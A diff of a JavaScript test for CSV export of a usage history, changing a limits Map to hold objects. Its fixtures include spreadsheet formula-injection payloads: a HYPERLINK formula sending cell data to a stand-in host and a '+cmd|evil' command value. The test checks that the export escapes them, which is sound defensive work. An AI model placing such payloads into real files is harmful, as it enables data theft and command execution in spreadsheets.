@@ -91,7 +91,7 @@ describe('the history as CSV', () => {
         record('2026-12-14', 'a', 1, '=HYPERLINK("http://x.example/?"&A1,"Abrir")', '+cmd|evil'),
         record('2026-12-15', 'b', 2, '@SUM(A1:A9)', '-2+3'),
       ],
-      new Map([['a', 60]]),
+      new Map([['a', { daily_limit_seconds: 60 }]]),
     );
     expect(csv.split('\n').slice(1)).toEqual([
       '2026-12-14,"\'=HYPERLINK(""http://x.example/?""&A1,""Abrir"")",\'+cmd|evil,1,60',
